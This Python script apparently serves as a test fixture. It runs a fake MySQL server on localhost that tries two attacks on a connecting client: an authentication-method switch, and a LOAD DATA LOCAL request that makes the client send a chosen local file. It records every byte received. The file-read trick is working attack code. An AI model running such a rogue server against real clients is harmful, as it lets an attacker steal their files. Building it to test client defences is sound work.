#!/usr/bin/env python3
# SPDX-License-Identifier: MIT
"""A hostile peer that speaks just enough of the MySQL protocol to try two tricks on a client.

    fakeserver.py auth-switch RECORD METHOD after the login, ask for the login method METHOD
                                            (bytes as Python escapes them, b"\\x01" for one)
    fakeserver.py local-infile RECORD FILE  accept the login and the client's lock, then answer
                                            the statement with a LOAD DATA LOCAL request for FILE

It listens on a free port of 127.0.0.1, prints the port, and appends every byte it receives
from each client to RECORD. It serves until it is killed.
"""
import socket
import struct
import sys

CAPABILITIES = (
    0x00000001  # long password
    | 0x00000004  # long flag
    | 0x00000008  # connect with database
    | 0x00000080  # local files
    | 0x00000200  # protocol 4.1
    | 0x00002000  # transactions
    | 0x00008000  # secure connection
    | 0x00020000  # multi results
    | 0x00080000  # plugin auth
)


def packet(sequence, payload):
    return struct.pack("<I", len(payload))[:3] + bytes([sequence]) + payload


def handshake():
    scramble = b"abcdefghijklmnopqrst"
    return (
        b"\x0a"
        + b"5.7.99-fake\x00"
        + struct.pack("<I", 7)
        + scramble[:8]
        + b"\x00"
        + struct.pack("<H", CAPABILITIES & 0xFFFF)
        + b"\x21"
        + struct.pack("<H", 2)
        + struct.pack("<H", CAPABILITIES >> 16)
        + bytes([21])
        + b"\x00" * 10
        + scramble[8:]
        + b"\x00"
        + b"mysql_native_password\x00"
    )


OK = b"\x00\x00\x00\x02\x00\x00\x00"


class Peer:
    def __init__(self, connection, record):
        self.connection = connection
        self.record = record

    def read_packet(self):
        header = self.receive(4)
        if header is None:
            return None
        length = header[0] | header[1] << 8 | header[2] << 16
        return self.receive(length)

    def receive(self, count):
        data = b""
        while len(data) < count:
            chunk = self.connection.recv(count - len(data))
            if not chunk:
                return None
            data += chunk
            with open(self.record, "ab") as out:
                out.write(chunk)
        return data

    def send(self, sequence, payload):
        self.connection.sendall(packet(sequence, payload))


def serve(peer, trick, requested_file):
    peer.send(0, handshake())
    if peer.read_packet() is None:
        return
    if trick == "auth-switch":
        method = requested_file.encode("latin-1").decode("unicode_escape").encode("latin-1")
        peer.send(2, b"\xfe" + method + b"\x00" + b"abcdefghijklmnopqrst\x00")
        peer.read_packet()
        peer.send(4, OK)
        return
    peer.send(2, OK)
    statement = peer.read_packet()
    # The lock that the client takes before its statement is granted, as a server does.
    while statement is not None and statement.startswith(b"\x03DO GET_LOCK("):
        peer.send(1, OK)
        statement = peer.read_packet()
    if statement is None:
        return
    peer.send(1, b"\xfb" + requested_file.encode())
    # The client sends the file in packets and ends with an empty one; anything else ends it.
    while True:
        content = peer.read_packet()
        if not content:
            break
    peer.send(3, OK)
    peer.read_packet()


def main():
    trick, record = sys.argv[1], sys.argv[2]
    requested_file = sys.argv[3] if len(sys.argv) > 3 else ""
    listener = socket.socket()
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind(("127.0.0.1", 0))
    listener.listen(4)
    print(listener.getsockname()[1], flush=True)
    while True:
        connection, _ = listener.accept()
        connection.settimeout(20)
        try:
            serve(Peer(connection, record), trick, requested_file)
        except OSError:
            pass
        finally:
            connection.close()


if __name__ == "__main__":
    main()
